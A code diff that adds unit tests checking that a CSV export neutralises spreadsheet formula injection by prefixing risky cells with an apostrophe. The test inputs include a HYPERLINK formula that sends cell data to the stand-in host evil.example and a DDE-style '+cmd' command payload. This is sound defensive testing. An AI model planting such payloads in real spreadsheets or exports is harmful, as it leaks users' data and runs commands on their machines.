@@ -170,6 +170,29 @@ describe('the reports panel', () => {
   });
 });
 
+describe('the summary CSV of server texts', () => {
+  const lines = (raw: Record<string, unknown>) =>
+    new TextDecoder('utf-8', { ignoreBOM: true }).decode(summaryCsv(raw)).slice(1).split('\r\n').slice(1);
+  // A spreadsheet reads a cell that starts with = + - @ (or a tab or return before one) as a formula.
+  it.each<[string, unknown, string]>([
+    ['a formula', '=HYPERLINK("https://evil.example/?"&A1,"দেখুন")', '"x","\'=HYPERLINK(""https://evil.example/?""&A1,""দেখুন"")"'],
+    ['a plus', "+cmd|' /C calc'!A0", '"x","\'+cmd|\' /C calc\'!A0"'],
+    ['a minus', '-2+3', '"x","\'-2+3"'],
+    ['an at', '@SUM(A1)', '"x","\'@SUM(A1)"'],
+    ['a tab', '\t=1', '"x","\'\t=1"'],
+    ['a return', '\r=1', '"x","\'\r=1"'],
+    ['a negative number', -4, '"x","-4"'],
+    ['a signed figure as text', '-12.5%', '"x","-12.5%"'],
+    ['a plain text', 'ঢাকা', '"x","ঢাকা"'],
+  ])('writes %s as text', (_, value, line) => {
+    expect(lines({ x: value })).toEqual([line]);
+  });
+
+  it('guards a key of the server too', () => {
+    expect(lines({ '=1+1': { '@a': 2 } })).toEqual(['"\'=1+1.@a","2"']);
+  });
+});
+
 describe('the diary form', () => {
   const today = new Date(2027, 0, 5, 9, 30);
   const letterhead = decodeDiaryLetterhead({});
